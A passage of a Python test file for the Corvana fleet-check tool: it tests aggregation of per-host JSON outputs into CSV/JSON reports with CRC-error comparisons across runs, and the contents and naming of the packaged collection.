    with (out / "f.csv").open(newline="", encoding="utf-8") as table:
        return code, list(csv.DictReader(table)), out


def test_a_folder_of_outputs_one_per_host_makes_the_report_and_a_later_run_compares(tmp_path):
    outputs = tmp_path / "outputs"
    outputs.mkdir()
    (outputs / "pc-signs.json").write_text(json.dumps(disk(crc=20)) + "\n")
    (outputs / "pc-fine.json").write_text(json.dumps(NOT_AFFECTED))
    # What a program printed before its JSON, as in a captured terminal session.
    (outputs / "pc-banner.json").write_text("Authorized use only\n" + json.dumps(H61_WARNING) + "\n")
    (outputs / "pc-cut.json").write_text('{"format": "corvana-check", "vers')
    (outputs / "pc-empty.json").write_text("")
    # Not a host's output: another kind of file, a hidden file, a folder.
    (outputs / "notes.txt").write_text(json.dumps(WARNING))
    (outputs / ".pc-hidden.json").write_text(json.dumps(WARNING))
    (outputs / "old.json").mkdir()
    code, rows, out = folder_report(tmp_path, outputs, "first", "--fail-on", "no-report")
    assert code == 1, "two hosts gave no report"
    assert [(r["host"], r["status"], r["ports"], r["drives"], r["problem"]) for r in rows] == [
        ("pc-signs", "warning", "3 6", f"{DISK_NAME}: CRC errors (20)", ""),
        ("pc-banner", "warning", "5", "", ""),
        ("pc-cut", "no-report", "", "", "no corvana-check JSON"),
        ("pc-empty", "no-report", "", "", "no corvana-check JSON"),
        ("pc-fine", "not-affected", "", "", ""),
    ]
    kept = json.loads((out / "f.json").read_text())
    assert (kept["format"], kept["version"]) == ("corvana-fleet", 1)
    assert sorted(entry["host"] for entry in kept["hosts"]) == [
        "pc-banner",
        "pc-cut",
        "pc-empty",
        "pc-fine",
        "pc-signs",
    ]

    # The next collection: pc-signs counted 6 more errors, pc-new joined.
    (outputs / "pc-signs.json").write_text(json.dumps(disk(crc=26)))
    (outputs / "pc-new.json").write_text(json.dumps(disk("N1", 0)))
    code, rows, again = folder_report(tmp_path, outputs, "second", "--previous", str(out / "f.json"), "--fail-on", "")
    assert code == 0
    assert [(r["host"], r["drives"]) for r in rows][:2] == [
        ("pc-signs", f"{DISK_NAME}: CRC errors (26), CRC errors grew by 6 since the previous run (20 to 26)"),
        ("pc-banner", ""),
    ]
    assert ("pc-new", "port 3: WDC WD10EZEX (N1, /dev/sda): no signs, new host: no earlier CRC count") in [
        (r["host"], r["drives"]) for r in rows
    ]


# ---- the collection as it ships ----------------------------------------------------------------------


def test_the_collection_holds_the_product_names_and_needs_no_sources():
    installed = installed_collection()
    version = project_version()
    assert installed.archive.name == f"corvana-fleet-{version}.tar.gz"
    manifest = json.loads((installed.path / "MANIFEST.json").read_text())["collection_info"]
    assert (manifest["namespace"], manifest["name"], manifest["version"]) == ("corvana", "fleet", version)
    files = sorted(str(p.relative_to(installed.path)) for p in installed.path.rglob("*") if p.is_file())
    assert files == [
        "FILES.json",
        "LICENSE",
        "MANIFEST.json",
        "README.md",
        "files/fleet_collected.py",
        "files/fleet_report.py",
        "files/inventory.example.ini",
        "files/product.json",
        "meta/runtime.yml",
        "playbooks/fleet_check.yml",
        "playbooks/tasks/collect-lspci.yml",
        "playbooks/tasks/collect-sysfs.yml",
        "playbooks/tasks/linux-check.yml",
        "playbooks/tasks/linux-install.yml",
        "playbooks/tasks/windows-check.yml",
        "playbooks/tasks/windows-install.yml",
        "plugins/modules/pci_bus0.py",
    ]
    # The names as the release of this version has them: the Windows programs in the 32-bit
    # Program Files folder's "Corvana", the packages as packaging/dist.py and deb.py name them.
    product = json.loads((installed.path / "files" / "product.json").read_text())["corvana_product"]
    assert product == {
        "name": "Corvana",
        "version": version,
        "linux_check_program": "corvana-check",
        "windows_check_program": "corvana-check.exe",
        "windows_check_exe_64bit": "C:\\Program Files (x86)\\Corvana\\corvana-check.exe",
        "windows_check_exe_32bit": "C:\\Program Files\\Corvana\\corvana-check.exe",
        "deb_file": f"corvana-check_{version}_amd64.deb",
        "msi_files": {
            "signed": f"Corvana-{version}.msi",
            "test-signed": f"Corvana-{version}-testsigned.msi",
            "unsigned": f"Corvana-{version}-unsigned.msi",
        },
        "fleet_fail_statuses": ["warning", "could-not-check", "unreachable", "no-report"],
    }
    assert fleet_report.NEEDS_ACTION == ("warning", "could-not-check", "unreachable", "no-report")
    readme = (installed.path / "README.md").read_text()
    assert re.findall(r"@\w+@", readme) == [], "names left unfilled in the README"
    assert f"Corvana-{version}-unsigned.msi" in readme and f"corvana-fleet-{version}.tar.gz" in readme
    # Nothing in it reaches back into a source checkout.
    for path in (p for p in files if p.startswith(("playbooks/", "plugins/", "files/fleet_"))):
        text = (installed.path / path).read_text()
        assert "packaging" not in text and "identity.tsv" not in text, path
